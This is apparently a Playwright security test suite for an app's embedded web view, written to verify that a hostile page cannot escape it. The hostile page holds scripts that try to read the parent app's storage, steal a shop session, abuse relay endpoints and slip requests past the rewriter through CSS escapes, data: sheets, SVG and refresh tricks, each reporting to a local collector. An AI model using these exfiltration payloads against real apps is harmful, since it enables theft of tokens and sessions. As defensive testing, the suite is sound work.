// A hostile page on an allowed host, shown in the in-app web view: each of its attacks on the app
// fails, and what it reports to a collecting server of the test never holds a secret.
import * as http from 'node:http';
import { expect, test, type Page } from '@playwright/test';
import { backend, backendOrigin, seedSecureStorage } from './support';

/**
 * Without APP_PORT the app is expected on 4174 and the collector listens on 5174. A port above
 * 64535 would push the collector's out of range.
 */
const appPort = Number(process.env.APP_PORT ?? 4174);
// Beside the app's own port, clear of the other runs' ports.
const collectorPort = appPort + 1000;
const collector = `http://127.0.0.1:${collectorPort}`;
/**
 * A distinctive text, so that finding it among the collected requests can only mean that the app's
 * storage got out.
 */
const secret = 'TAJNY-TOKEN-7f3a9c';
const site = 'https://www.bruvenka.test';

/**
 * One collector serves all tests of this file. They have to share a worker, since a second server
 * could not listen on the same port.
 */
let server: http.Server;
/**
 * The decoded path and query of each request that reached the collector, in order of arrival.
 */
let heard: string[] = [];

test.beforeAll(async () => {
  server = http.createServer((req, res) => {
    // Decoded on arrival, so the checks can search for plain text such as the secret.
    heard.push(decodeURIComponent(req.url ?? ''));
    // Any origin may read the answer, so a load that fails cannot be put down to the collector
    // turning it away.
    res.setHeader('access-control-allow-origin', '*');
    res.end('ok');
  });
  // Resolves once the server is listening; a page that reported earlier would go unheard.
  await new Promise<void>((resolve) => server.listen(collectorPort, '127.0.0.1', resolve));
});

test.afterAll(async () => {
  // The browser may keep connections open, and close waits for them, so they are ended first.
  server.closeAllConnections();
  await new Promise((resolve) => server.close(resolve));
});

test.beforeEach(async ({ request }) => {
  // A done report left from an earlier test would end the next test's wait at once. The handler
  // pushes to the variable, so it goes on with the new array.
  heard = [];
  await backend.reset(request);
});

/**
 * Stores a page, with its response headers, that the club site then serves under /testy/ and the
 * name. The check of the answer matters: if the page were never stored, a test that expects no
 * leak could pass without having tried anything.
 */
async function putPage(page: Page, name: string, html: string, headers: Record<string, string> = {}): Promise<void> {
  const r = await page.request.post(`${backendOrigin}/__control/site/test-page`, { data: { name, html, headers } });
  expect(r.ok()).toBe(true);
}

const frame = (page: Page) => page.frameLocator('[data-testid="web-view"] iframe:last-child');

// Runs in the hostile page: every attack reports what it got.
const attacks = `
<script>
const report = (attack, got) => { new Image().src = '${collector}/report?attack=' + attack + '&got=' + encodeURIComponent(String(got).slice(0, 400)); };
const attempt = async (attack, run) => { try { report(attack, await run()); } catch (e) { report(attack, 'failed: ' + e.name); } };
(async () => {
  await attempt('app-storage', () => JSON.stringify(window.parent.localStorage));
  await attempt('app-document', () => window.parent.document.body.innerHTML);
  await attempt('app-indexeddb', () => new Promise((resolve, reject) => {
    const r = indexedDB.open('bruvenka-secure');
    r.onsuccess = () => {
      const db = r.result;
      if (!db.objectStoreNames.contains('values')) return resolve('empty: ' + [...db.objectStoreNames].join(','));
      const q = db.transaction('values').objectStore('values').getAll();
      q.onsuccess = () => resolve(JSON.stringify(q.result));
      q.onerror = () => reject(q.error);
    };
    r.onerror = () => reject(r.error);
  }));
  const shop = location.origin.replace('www.bruvenka.test', 'shop.bruvenka.test');
  await attempt('shop-page', async () => (await fetch(shop + '/konto', { credentials: 'include' })).text());
  const key = location.hostname.split('.').at(-3);
  await attempt('old-relay-path', async () => (await fetch('http://127.0.0.1:${appPort}/__relay/page/' + key + '/https/shop.bruvenka.test/konto')).text());
  await attempt('app-relay', async () => (await fetch('http://127.0.0.1:${appPort}/__relay/http', { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ method: 'GET', url: 'https://shop.bruvenka.test/konto', headers: {}, followRedirects: false }) })).text());
  const media = document.createElement('iframe');
  media.src = 'http://127.0.0.1:${appPort}/__relay/media?url=' + encodeURIComponent('${site}/testy/lup');
  document.body.appendChild(media);
  await attempt('top-navigation', () => { window.top.location.href = '${collector}/top'; return 'navigated'; });
  report('done', 'yes');
})();
</script>`;

// A page that, if it ever ran as the app, would send the app's storage away.
const loot = `<!doctype html><script>new Image().src = '${collector}/loot?d=' + encodeURIComponent(JSON.stringify(localStorage));</script>`;

/**
 * Besides links aimed at the top window, this holds addresses in forms that browsers accept and a
 * simple reading can overlook: an image tag with a slash for the space, a comment that closes as
 * soon as it opens, a script end tag with an extra word, frames whose content sits in an
 * attribute. Each has its own path under /leak, so a request that gets out names its source.
 */
const markup = `<!doctype html><html><head><meta charset="utf-8"><title>Atak</title></head><body>
<h1>Strona z atakiem</h1>
<a id="top" href="/polityka-prywatnosci" target="_top">Na górę</a>
<a id="glued" href="/aplikacja"target="_top">Sklejony</a>
<form action="/polityka-prywatnosci"><button formtarget="_top">Wyślij na górę</button></form>
<img/src="${collector}/leak/img-slash">
<img srcset="${collector}/leak/srcset 1x">
<svg><image xlink:href="${collector}/leak/xlink"></image></svg>
<iframe srcdoc="<img src='${collector}/leak/srcdoc'>"></iframe>
<iframe src="data:text/html,<img src='${collector}/leak/data-frame'>"></iframe>
<div style="width:10px;height:10px;background-image:image-set('${collector}/leak/image-set' 1x)"></div>
<!--><img src="${collector}/leak/comment">-->
<script>1</script foo><img src="${collector}/leak/script-end">
${attacks}
</body></html>`;

async function openHostile(page: Page): Promise<void> {
  // The preload header is one more way to make the browser load an address, outside the markup
  // altogether.
  await putPage(page, 'atak', markup, { link: `<${collector}/leak/preload>; rel=preload; as=image` });
  // Stored before the hostile page is shown, because one of its attacks frames this page through
  // the media relay.
  await putPage(page, 'lup', loot);
  // The app holds a secret in its storage, and the shop's session sits in the web view's cookies.
  await page.goto('/gallery.html');
  // Local storage belongs to the origin of the open page, so the gallery has to be loaded before
  // the secret can be placed.
  await page.evaluate((s) => localStorage.setItem('bruvenka.secret', s), secret);
  // The same secret also goes into the secure storage, so a single search of the collected
  // requests covers both places.
  await seedSecureStorage(page, { 'fan.token': secret });
  await showAfterShopSession(page, 'atak', 'Strona z atakiem');
}

/** Signs the web view in to the shop, then shows a test page of the club site until it reports that it is done. */
async function showAfterShopSession(page: Page, name: string, heading: string): Promise<void> {
  const shopToken = ((await (await page.request.post(`${backendOrigin}/__control/shop/sessions`, { data: { name: 'Anna Kowalska', email: 'anna@bruvenka.test' } })).json()) as { token: string }).token;
  // The account page is opened first so that the session cookie enters the web view before the
  // test page is shown.
  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: 'https://shop.bruvenka.test/konto', title: 'Konto', cookie: `.ASPXAUTH=${shopToken}` })}`);
  // Waits until the shop confirms the session. Without a live session, a later request that lacks
  // the cookie would prove nothing.
  await expect(frame(page).getByText('Zalogowano jako:')).toBeVisible();
  await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/${name}`, title: 'Strona' })}`);
  await expect(frame(page).getByRole('heading', { name: heading })).toBeVisible();
  // The page sends its done report last, after its attempts, so from here on the other reports can
  // be read.
  await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
}

/**
 * Turns the collected reports into a map from attack to result: a request for
 * /report?attack=done&got=yes becomes done with the value yes. Other paths, such as /leak or
 * /loot, are left out, and a repeated attack keeps its last result.
 */
function reports(): Record<string, string> {
  return Object.fromEntries(
    heard.filter((h) => h.startsWith('/report?')).map((h) => {
      const q = new URLSearchParams(h.slice('/report?'.length));
      return [q.get('attack')!, q.get('got')!];
    }),
  );
}

test("a shown page cannot reach the app's storage, another host's session or the app's relay", async ({ page, request }) => {
  await openHostile(page);
  const got = reports();
  // The browser throws a SecurityError when a frame reaches into a parent of another origin, so
  // this name shows that the origins differ. A plain absence of data would not.
  expect(got['app-storage']).toBe('failed: SecurityError');
  expect(got['app-document']).toBe('failed: SecurityError');
  // Its own origin's database, which is not the app's (or none at all).
  expect(got['app-indexeddb']).not.toContain('iv');
  // Fetch rejects with a TypeError both when the network fails and when the answer may not be
  // read. It does not tell whether the request reached the shop, which is why the shop's log is
  // checked below.
  expect(got['shop-page']).toBe('failed: TypeError');
  expect(got['old-relay-path']).toBe('failed: TypeError');
  expect(got['app-relay']).toBe('failed: TypeError');
  // Only the failure counts here; the name of the error is left open.
  expect(got['top-navigation']).toMatch(/^failed: /);
  // The shop never saw its session cookie on a request the page made.
  const shopRequests = (await backend.log(request, 'shop.bruvenka.test')).filter((r) => r.path === '/konto');
  // The view's own signed-in opening is an earlier entry for the same path, so the last entry must
  // be a later request without the session. If no later request had come, this would meet the
  // signed-in entry and fail.
  expect(shopRequests.at(-1)!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
  // That something does not arrive cannot be polled for, so late requests get a fixed time to come
  // in.
  await page.waitForTimeout(300);
  expect(heard.join('\n')).not.toContain(secret);
  // The word stands on the signed-in account page and would turn up if any attack had managed to
  // read it.
  expect(heard.join('\n')).not.toContain('Zalogowano');
  // A request for /loot would mean that the framed page had run its script, one for /top that the
  // top window had been led away.
  expect(heard.filter((h) => h.startsWith('/loot') || h.startsWith('/top'))).toEqual([]);
  // The app's own window must still be at the address the test opened.
  await expect(page).toHaveURL(/\/gallery\.html\?view=web-view/);
});

test("addresses in the page's markup and headers never leave the relay", async ({ page }) => {
  await openHostile(page);
  // The done report tells that the script has finished, not that each image, frame or style has
  // been tried, hence the extra time.
  await page.waitForTimeout(300);
  expect(heard.filter((h) => h.startsWith('/leak'))).toEqual([]);
});

test.describe('links and forms aimed at the top window stay in the view', () => {
  // The three cases differ only in how the top window is named as the target. Kept as const, each
  // pair stays a tuple, so tap is known to be a function.
  for (const [what, tap] of [
    ['target="_top"', (p: Page) => frame(p).locator('#top').click()],
    ['target without a space before it', (p: Page) => frame(p).locator('#glued').click()],
    ['formtarget="_top"', (p: Page) => frame(p).getByRole('button', { name: 'Wyślij na górę' }).click()],
  ] as const) {
    test(what, async ({ page }) => {
      await openHostile(page);
      // Taken before the tap, so that the address can be compared once the new page is shown.
      const app = page.url();
      await tap(page);
      // The links lead to two different pages, so either heading will do. Waiting for it also
      // makes sure that the navigation has ended before the address is compared.
      await expect(frame(page).getByRole('heading', { name: /Polityka prywatności|Aplikacja Bruvenka/ })).toBeVisible();
      expect(page.url()).toBe(app);
      // The screen around the frame must still stand, with the title it was opened with.
      await expect(page.getByRole('heading', { name: 'Strona' })).toBeVisible();
    });
  }
});

test("the media relay's answer never runs as a page of the app", async ({ page }) => {
  await putPage(page, 'lup', loot);
  await page.goto('/gallery.html');
  await page.evaluate((s) => localStorage.setItem('bruvenka.secret', s), secret);
  // Fetched directly, without rendering, so that the headers of the answer can be read.
  const answer = await page.request.get(`/__relay/media?url=${encodeURIComponent(`${site}/testy/lup`)}`);
  // A sandbox policy puts the document in an origin of its own and, unless it says otherwise,
  // stops its scripts.
  expect(answer.headers()['content-security-policy']).toMatch(/^sandbox/);
  // Keeps the browser from guessing another type than the one declared.
  expect(answer.headers()['x-content-type-options']).toBe('nosniff');
  // Even framed by the app itself, its script does not run.
  await page.evaluate((src) => {
    // This function runs in the app's page and sees nothing of the test's scope, so the address is
    // passed in as an argument.
    const f = document.createElement('iframe');
    f.src = src;
    document.body.appendChild(f);
  }, `/__relay/media?url=${encodeURIComponent(`${site}/testy/lup`)}`);
  // Time enough for the frame to load and its script to send something, if it ran at all.
  await page.waitForTimeout(800);
  // Nothing else in this test talks to the collector, so the list must be wholly empty and not
  // just free of /loot.
  expect(heard).toEqual([]);
});

// What the browser reads otherwise than a plain reading of the markup: CSS with its escapes, "data:"
// style sheets, documents of other types (which would be shown without the rewriting and the bridge)
// and frames whose address is a script. None of it may load anything from outside the relay.
test.describe('what the browser reads in a page, the rewriter reads too', () => {
  // Each case gets its own path, so a request that gets out tells which one let it through.
  const leak = (what: string) => `${collector}/leak/${what}`;
  // A background is loaded only for an element that is really drawn, so the box has a size. With
  // an empty style it serves as the target of a style sheet that selects div.
  const box = (style: string) => `<div style="width:9px;height:9px;${style}"></div>`;
  // Documents that the attacks below load in frames, keyed by their name under /testy/. The
  // content-type header decides how a browser would read each, and two of them have an empty or
  // made-up one. The refresh cases lead to a data: page, once from the markup and once from the
  // header.
  const documents: Record<string, { html: string; headers: Record<string, string> }> = {
    svg: { html: `<svg xmlns="http://www.w3.org/2000/svg" width="9" height="9"><image href="${leak('svg')}" width="9" height="9"/><script>new Image().src = '${leak('svg-script')}';</script></svg>`, headers: { 'content-type': 'image/svg+xml' } },
    xhtml: { html: `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>X</title></head><body><h1>Strona XHTML</h1><img src="${leak('xhtml')}"/></body></html>`, headers: { 'content-type': 'application/xhtml+xml' } },
    xml: { html: `<?xml version="1.0"?><?xml-stylesheet type="text/css" href="${leak('xml-sheet')}"?><mecz>1:0</mecz>`, headers: { 'content-type': 'text/xml' } },
    untyped: { html: `<!doctype html><img src="${leak('untyped')}">`, headers: { 'content-type': '' } },
    unknown: { html: `<!doctype html><img src="${leak('unknown')}">`, headers: { 'content-type': 'unknown/unknown' } },
    'meta-refresh': { html: `<!doctype html><meta http-equiv="refresh" content="0; url=data:text/html,<img src=${leak('meta-refresh')}>">`, headers: {} },
    'header-refresh': { html: '<!doctype html>', headers: { refresh: `0; url=data:text/html,<img src=${leak('header-refresh')}>` } },
  };
  // Puts all the documents in place, whichever of them the attack of the test uses.
  const putDocuments = async (page: Page) => {
    for (const [name, d] of Object.entries(documents)) await putPage(page, name, d.html, d.headers);
  };
  const attacks: Array<[string, string]> = [
    ['a url() spelt with an escape', box(`background:u\\72l(${leak('u-escape')})`)],
    ['a url() with an escaped first letter', `<style>div{background:\\75 rl(${leak('escape-space')})}</style>${box('')}`],
    ['an escape in the address', `<style>div{background:url(http\\3a //127.0.0.1:${collectorPort}/leak/address-escape)}</style>${box('')}`],
    ['an @import spelt with an escape', `<style>@\\69mport "${leak('import-escape')}";</style>`],
    ['a data: style sheet', `<link rel="stylesheet" href="data:text/css,@import url(${leak('data-link')});div{background:url(${leak('data-link-image')})}">${box('')}`],
    ['a base64 data: style sheet', `<link rel="stylesheet" href="data:text/css;base64,${Buffer.from(`div{background:url(${leak('data-base64')})}`).toString('base64')}">${box('')}`],
    ['a data: style sheet that a style sheet imports', `<style>@import "data:text/css,div{background:url(${leak('data-import')})}";</style>${box('')}`],
    ['a javascript: frame', `<iframe src="javascript:'<img src=${leak('javascript-frame')}>'"></iframe>`],
    ['a frame whose page refreshes to a data: page', '<iframe src="/testy/meta-refresh"></iframe>'],
    ['a frame whose answer refreshes to a data: page', '<iframe src="/testy/header-refresh"></iframe>'],
    ['an SVG document in a frame', '<iframe src="/testy/svg"></iframe>'],
    ['an SVG document in an embed', '<embed src="/testy/svg" type="image/svg+xml">'],
    ['an SVG document in an object', '<object data="/testy/svg" type="image/svg+xml"></object>'],
    ['an XHTML document', '<iframe src="/testy/xhtml"></iframe>'],
    ['an XML document with a style sheet', '<iframe src="/testy/xml"></iframe>'],
    ['an answer without a type', '<iframe src="/testy/untyped"></iframe>'],
    ['an answer of an unknown type', '<iframe src="/testy/unknown"></iframe>'],
  ];

  for (const [what, attack] of attacks) {
    test(what, async ({ page }) => {
      await putDocuments(page);
      // The heading comes before the attack, so the page can be recognised even if the markup
      // after it is changed or dropped.
      await putPage(page, 'gap', `<!doctype html><html><head><meta charset="utf-8"><title>Atak</title></head><body><h1>Strona z atakiem</h1>${attack}</body></html>`);
      await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/gap`, title: 'Strona' })}`);
      await expect(frame(page).getByRole('heading', { name: 'Strona z atakiem' })).toBeVisible();
      // The load event comes after the page's images, style sheets and frames have ended, so the
      // attack has been tried by then. The frame is found by its address, as nested frames have
      // other names under /testy/.
      await page.frames().find((f) => f.url().includes('/testy/gap'))!.waitForLoadState('load');
      // A refresh inside a frame starts only after that frame has loaded, hence some time beyond
      // the load event.
      await page.waitForTimeout(300);
      expect(heard.filter((h) => h.startsWith('/leak'))).toEqual([]);
    });
  }

  // The two outcomes side by side: an XHTML document is rewritten and shown, while an SVG opened
  // as the page itself gives way to a message. In both cases the addresses inside must stay
  // unrequested.
  test('an XHTML page is shown as a page, and a document the rewriter cannot read is refused', async ({ page }) => {
    await putDocuments(page);
    await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/xhtml`, title: 'Strona' })}`);
    await expect(frame(page).getByRole('heading', { name: 'Strona XHTML' })).toBeVisible();
    await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/svg`, title: 'Strona' })}`);
    await expect(frame(page).getByRole('heading', { name: 'Nie można wyświetlić strony' })).toBeVisible();
    await page.waitForTimeout(300);
    expect(heard.filter((h) => h.startsWith('/leak'))).toEqual([]);
  });
});

test.describe('frames that a shown page nests', () => {
  // A page of an allowed host nests frames on the shop's web-view origin: one named with bridge
  // settings of its own making, one that a form of the page posts into.
  const nesting = `<!doctype html><html><head><meta charset="utf-8"><title>Ramki</title></head><body>
<h1>Strona z ramkami</h1>
<script>
const report = (attack, got) => { new Image().src = '${collector}/report?attack=' + attack + '&got=' + encodeURIComponent(String(got).slice(0, 400)); };
const shop = location.origin.replace('www.bruvenka.test', 'shop.bruvenka.test');
const run = "new Image().src = '${collector}/report?attack=bridge-run&got=' + encodeURIComponent(document.body.innerText.slice(0, 400))";
const nested = document.createElement('iframe');
nested.name = JSON.stringify({ bruvenkaWebView: 1, app: location.origin, frame: 1, origin: shop, channels: ['AppBridge'], storage: {} });
window.addEventListener('message', (e) => {
  if (e.source !== nested.contentWindow) return;
  report('bridge-spoke', JSON.stringify(e.data).slice(0, 80));
  nested.contentWindow.postMessage({ __bruvenkaWebView: 1, kind: 'run', id: 1, script: run, secret: e.data && e.data.secret }, '*');
});
nested.onload = () => {
  nested.contentWindow.postMessage({ __bruvenkaWebView: 1, kind: 'run', id: 2, script: run }, '*');
  const target = document.createElement('iframe');
  target.name = 'cel';
  target.onload = () => setTimeout(() => report('done', 'yes'), 400);
  document.body.appendChild(target);
  const form = document.createElement('form');
  form.method = 'post';
  form.action = shop + '/koszyk';
  form.target = 'cel';
  form.innerHTML = '<input name="wydarzenie" value="4101"><input name="liczba" value="9">';
  document.body.appendChild(form);
  form.submit();
};
nested.src = shop + '/konto';
document.body.appendChild(nested);
</script></body></html>`;

  // Signs in to the shop first, so that there is a session the nested frames could wrongly carry.
  async function openNesting(page: Page): Promise<void> {
    await putPage(page, 'ramki', nesting);
    await showAfterShopSession(page, 'ramki', 'Strona z ramkami');
  }

  test('get no bridge: settings of their own making and messages of the page run nothing', async ({ page }) => {
    await openNesting(page);
    // The done report is sent 400 ms after the frame that takes the form has loaded, which gives a
    // bridge time to speak and a script time to run before the results are read.
    const got = reports();
    // Undefined means that no such report came: the nested frame sent its parent no message. The
    // next line says the same of the script that the page tried to have run there.
    expect(got['bridge-spoke']).toBeUndefined();
    expect(got['bridge-run']).toBeUndefined();
    expect(heard.join('\n')).not.toContain('Zalogowano');
  });

  test("neither a nested frame's navigation nor a form posted into one carries the session", async ({ page, request }) => {
    await openNesting(page);
    const shopLog = await backend.log(request, 'shop.bruvenka.test');
    // The first is the web view's own page, opened signed in.
    const konto = shopLog.filter((r) => r.path === '/konto');
    // Exactly two: the view's own opening and the nested frame. The count shows that the nested
    // request did reach the shop, so the cookie absent from it says something.
    expect(konto).toHaveLength(2);
    expect(konto[0]!.headers['cookie']).toContain('.ASPXAUTH');
    // A request may have no cookie header at all, which the empty string covers.
    expect(konto[1]!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
    const posted = shopLog.filter((r) => r.path === '/koszyk');
    // The form must arrive, and once only; otherwise the check of its cookie would have nothing to
    // judge.
    expect(posted).toHaveLength(1);
    expect(posted[0]!.headers['cookie'] ?? '').not.toContain('.ASPXAUTH');
  });
});

test.describe("one host's cookies", () => {
  // Browsers hold a cookie's name and value to 4096 bytes together. A value of 4500 is past that,
  // while 4000 with a name of five letters makes 4005 and fits, so only the second case brings
  // five valid cookies, about 20,000 characters in all.
  for (const [what, size] of [
    ['past the size of a cookie', 4500],
    ['each within the size of a cookie', 4000],
  ] as const) {
    test(`never leave another host's pages blank: five site-wide cookies ${what}`, async ({ page }) => {
      for (let i = 0; i < 5; i++) {
        // The Domain attribute covers the shop as well as the club site, so cookies set by one
        // host would be sent to the other.
        await putPage(page, `ciastko-${i}`, '<p>ok</p>', { 'set-cookie': `duze${i}=${'x'.repeat(size)}; Domain=bruvenka.test; Path=/` });
      }
      // Each image asks for one of the pages, whose answer sets a cookie. That the answer is no
      // picture does not matter.
      const images = [0, 1, 2, 3, 4].map((i) => `<img src="/testy/ciastko-${i}" alt="">`).join('');
      await putPage(page, 'ciastka', `<!doctype html><meta charset="utf-8"><h1>Ciastka</h1>${images}<script>window.onload = () => { new Image().src = '${collector}/report?attack=done&got=yes'; };</script>`);
      await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/ciastka`, title: 'Strona' })}`);
      await expect(frame(page).getByRole('heading', { name: 'Ciastka' })).toBeVisible();
      // The page reports from its load event, which waits for all five images, so the answers with
      // the cookies have come in by now.
      await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
      await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: 'https://shop.bruvenka.test/', title: 'Bilety' })}`);
      // The shop has to answer normally in spite of what the other host tried to store for the
      // whole domain.
      await expect(frame(page).getByRole('heading', { name: 'Sklep z biletami' })).toBeVisible();
    });
  }
});

test.describe('the local storage a page is handed', () => {
  test('takes no more than a page may keep, and the app keeps no more of it', async ({ page }) => {
    await putPage(
      page,
      'schowek',
      `<!doctype html><meta charset="utf-8"><h1>Schowek</h1><script>
let got = 'stored';
try { localStorage.setItem('duzo', 'x'.repeat(4900000)); } catch (e) { got = 'failed: ' + e.name; }
localStorage.setItem('maly', '1');
new Image().src = '${collector}/report?attack=storage&got=' + encodeURIComponent(got + ', ' + localStorage.length);
</script>`,
    );
    await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/schowek`, title: 'Strona' })}`);
    await expect(frame(page).getByRole('heading', { name: 'Schowek' })).toBeVisible();
    // The large item is refused with the error a browser gives for a full storage, and the small
    // one written after it is kept, so the length is 1. A refusal must not make the storage
    // unusable.
    await expect.poll(() => reports()['storage']).toBe('failed: QuotaExceededError, 1');
    // The page's storage reaches the app with some delay, hence the poll. The 32 hex digits in the
    // key are cut out before comparing, so only the prefix, the origin and the stored items count.
    await expect
      .poll(() => page.evaluate(() => Object.entries(localStorage).filter(([k]) => k.startsWith('bruvenka.webView.storage:')).map(([k, v]) => [k.replace(/:[0-9a-f]{32}:/, ':'), v])))
      .toEqual([['bruvenka.webView.storage:https://www.bruvenka.test', '{"maly":"1"}']]);
  });
});

test.describe('the sign-in relay', () => {
  test("forwards nothing that another site's page sends through it, a form above all", async ({ page, request }) => {
    // The key stands directly before the scheme, so it has to bring its own slash: an empty key
    // gives the path without that segment, any other adds one.
    const decide = (key: string) => `http://127.0.0.1:${appPort}/__relay/sign-in/${key}https/x.test/i/oauth2/decide`;
    await putPage(
      page,
      'logowanie',
      `<!doctype html><meta charset="utf-8"><h1>Logowanie obce</h1><script>
(async () => {
  for (const url of ${JSON.stringify([decide(''), decide(`s-${'0'.repeat(32)}/`)])}) {
    await fetch(url, { method: 'POST', mode: 'no-cors', headers: { 'content-type': 'application/x-www-form-urlencoded' }, body: 'state=s&decision=allow&handle=obcy' }).catch(() => {});
  }
  await fetch(${JSON.stringify(`http://127.0.0.1:${appPort}/__relay/sign-in/https/x.test/i/oauth2/authorize`)}, { mode: 'no-cors' }).catch(() => {});
  new Image().src = '${collector}/report?attack=done&got=yes';
})();
</script>`,
    );
    await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/logowanie`, title: 'Strona' })}`);
    await expect(frame(page).getByRole('heading', { name: 'Logowanie obce' })).toBeVisible();
    // The page awaits its three attempts, two posts and one plain request, and swallows their
    // errors, so the report comes whether they were refused or not.
    await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
    // With no-cors the page cannot read the outcome, so the log of the target host decides. It
    // must be empty, which covers the plain request as well as the forms.
    expect(await backend.log(request, 'x.test')).toEqual([]);
  });
});
